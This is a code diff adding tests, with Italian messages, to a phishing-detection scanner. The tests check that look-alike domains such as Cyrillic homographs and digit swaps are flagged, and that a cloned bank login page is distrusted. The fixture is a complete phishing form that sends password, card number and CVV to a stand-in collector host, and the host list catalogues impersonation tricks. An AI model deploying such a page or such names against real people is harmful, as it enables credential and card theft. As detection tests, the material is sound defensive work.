@@ -604,5 +604,108 @@ TEST_F(TavrionScan, AFileThatIsNoMessageIsAnError) {
     EXPECT_THAT(with_url.err, StartsWith("tavrion_scan: --eml non si usa insieme a URL"));
 }
 
+// Every URL gets the very same page, so that only the name differs: each
+// look-alike raises "Dominio Sosia" naming the domain it imitates, and the
+// organisation's own names and ordinary ones in one script raise no name
+// Finding at all. (*.localhost names reach the local server.)
+TEST_F(TavrionScan, LookalikeNamesAndOwnNamesThroughTheWholePipeline) {
+    write_settings(R"({"AI_SCORE_PENALTIES": {"NO_HTTPS": 10},
+                       "PROTECTED_DOMAINS": ["tavrion-banca.localhost"]})");
+    struct Row {
+        const char* host;
+        const char* evidence;  // the look-alike's first evidence; nullptr: no name Finding
+    };
+    const std::vector<Row> rows = {
+        {"poste-verifica.localhost", "imita poste.it (marchio con parola d'azione: verifica)"},
+        {"intesasanpaol0.localhost",
+         "imita intesasanpaolo.com (cifra o lettera simile al posto di una lettera)"},
+        {"poste.it.account-check.localhost",
+         "imita poste.it (dominio protetto incorporato nel nome)"},
+        {"www.poste.it-verifica.localhost",
+         "imita poste.it (dominio protetto incorporato nel nome)"},
+        {"раураl.localhost", "imita paypal.com (omografo: caratteri cirillici)"},
+        {"satispay.localhost",
+         "imita satispay.com (stesso nome sotto un altro suffisso (.localhost))"},
+        {"tavrion-banca-login.localhost",
+         "imita tavrion-banca.localhost (marchio con parola d'azione: login)"},
+        {"сосо.localhost",
+         "Etichetta rifiutata: caratteri cirillici che imitano lettere latine fuori dai domini "
+         "nazionali"},
+        {"tavrion-banca.localhost", nullptr},
+        {"www.tavrion-banca.localhost", nullptr},
+        {"bücher.localhost", nullptr},
+        {"café.localhost", nullptr},
+        {"北京大学.localhost", nullptr},
+        {"ελληνικά.localhost", nullptr},
+        {"пример.localhost", nullptr},
+        {"example.localhost", nullptr},
+    };
+    std::vector<std::string> arguments{"--json", "--no-feeds", "--jobs", "4"};
+    for (const Row& row : rows) {
+        arguments.push_back(server_.url("/", row.host));
+    }
+    const ProgramRun result = run(arguments);
+    const auto out = lines_of(result.out);
+    ASSERT_EQ(out.size(), rows.size()) << result.err;
+    for (std::size_t i = 0; i < rows.size(); ++i) {
+        SCOPED_TRACE(rows[i].host);
+        const storage::Json record = storage::Json::parse(out[i]);
+        ASSERT_EQ(record["ending"], "completed");
+        std::vector<std::string> name_findings;
+        for (const storage::Json& finding : record["findings"]) {
+            const std::string name = finding["name"];
+            if (name == "Dominio Sosia" || name == "Typosquatting Sospetto") {
+                name_findings.push_back(name + ": " + finding["evidence"][0].get<std::string>());
+            }
+        }
+        if (rows[i].evidence == nullptr) {
+            EXPECT_THAT(name_findings, ::testing::IsEmpty());
+        } else {
+            EXPECT_THAT(name_findings,
+                        ElementsAre("Dominio Sosia: " + std::string(rows[i].evidence)));
+        }
+    }
+}
+
+// A quiet clone of a bank's login page: its brand in the title and logo,
+// password, card number and CVV posting to another domain, a privacy footer,
+// HSTS and CSP. Only its name and its form give it away, and they must.
+TEST_F(TavrionScan, AQuietCloneOfABanksLoginIsNotTrusted) {
+    TestHttpServer clone;
+    clone.routes().Get(".*", [](const httplib::Request&, httplib::Response& response) {
+        response.set_header("Strict-Transport-Security", "max-age=31536000");
+        response.set_header("Content-Security-Policy", "default-src 'self'");
+        response.set_content(
+            R"(<!doctype html><html><head><title>BancoPosta – Accesso</title></head><body>
+<img class="logo" src="/bp.svg" alt="BancoPosta"><h1>Accedi</h1>
+<form method="post" action="https://raccolta-dati.example/p.php">
+<label for="u">Nome utente</label><input id="u" name="user">
+<label for="p">Password</label><input id="p" type="password" name="p">
+<label for="c">Numero carta</label><input id="c" name="n" autocomplete="cc-number">
+<label for="v">CVV</label><input id="v" name="v"></form>
+<footer><a href="/privacy">Privacy Policy</a> - Termini e condizioni</footer></body></html>)",
+            "text/html");
+    });
+    clone.start();
+    write_settings(kTrustingSettings);
+    const ProgramRun result =
+        run({"--json", "--no-feeds", clone.url("/", "bancoposta-sicurezza.localhost")});
+    const auto out = lines_of(result.out);
+    ASSERT_EQ(out.size(), 1u) << result.err;
+    const storage::Json record = storage::Json::parse(out[0]);
+    EXPECT_LT(record["score"].get<double>(), 50);
+    std::vector<std::string> names;
+    for (const storage::Json& finding : record["findings"]) {
+        names.push_back(finding["name"]);
+    }
+    EXPECT_THAT(names, Contains("Dominio Sosia"));
+    EXPECT_THAT(names, Contains("Modulo Credenziali Sospetto"));
+    EXPECT_THAT(names, Contains("Brand Impersonato"));
+    const std::string report = record["report"];
+    EXPECT_THAT(report, HasSubstr("Dominio Sosia: Il nome del dominio imita"));
+    EXPECT_THAT(report, HasSubstr("Furto Credenziali:"));
+    EXPECT_THAT(report, HasSubstr("Brand Impersonato: La pagina si presenta"));
+}
+
 }  // namespace
 }  // namespace tavrion::scanner
